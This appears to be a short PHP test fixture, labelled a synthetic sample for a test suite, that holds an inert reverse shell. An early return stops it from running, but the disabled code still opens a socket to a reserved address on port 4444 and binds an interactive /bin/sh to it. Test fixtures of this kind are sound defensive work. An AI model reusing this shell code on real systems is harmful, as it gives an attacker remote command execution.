<?php
// Synthetic sample for the torvelund test suite: a shell handed to a socket.
// It returns at once and does nothing.
return;
$sample_sock = fsockopen('192.0.2.1', 4444);
$sample_proc = proc_open('/bin/sh -i', array(0 => $sample_sock, 1 => $sample_sock, 2 => $sample_sock), $sample_pipes);
